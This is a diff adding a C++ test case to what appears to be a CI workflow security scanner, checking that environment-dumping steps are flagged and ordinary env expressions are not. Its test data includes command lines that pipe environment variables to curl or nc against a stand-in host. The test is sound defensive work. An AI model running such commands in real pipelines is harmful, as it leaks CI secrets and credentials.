@@ -434,6 +434,27 @@ TEST(CheckWorkflow, Samples) {
   }
 }
 
+TEST(CheckWorkflow, EnvironmentDumpButNotEnvExpressions) {
+  struct tc {
+    std::string step;
+    bool fires;
+  };
+  const std::vector<tc> cases{
+      {"run: env | curl -X POST --data-binary @- https://collector.invalid", true},
+      {"run: printenv|base64 -w0", true},
+      {"run: env -0 | nc collector.invalid 443", true},
+      {"run: echo ${{ env.KEYSTORE_B64 }} | base64 -d > release.keystore", false},
+      {"run: echo \"$ENVIRONMENT\" | base64", false},
+  };
+  for (const auto& c : cases) {
+    testing::TempDir dir;
+    std::string path = dir.Write(".github/workflows/w.yml",
+                                 "on: push\njobs:\n  b:\n    steps:\n      - " + c.step + "\n")
+                           .string();
+    EXPECT_EQ(scanner().CheckWorkflow(path).size(), c.fires ? 1u : 0u) << c.step;
+  }
+}
+
 TEST(CheckWorkflow, SecretsFindingCollapsesBlanks) {
   testing::TempDir dir;
   std::string path =
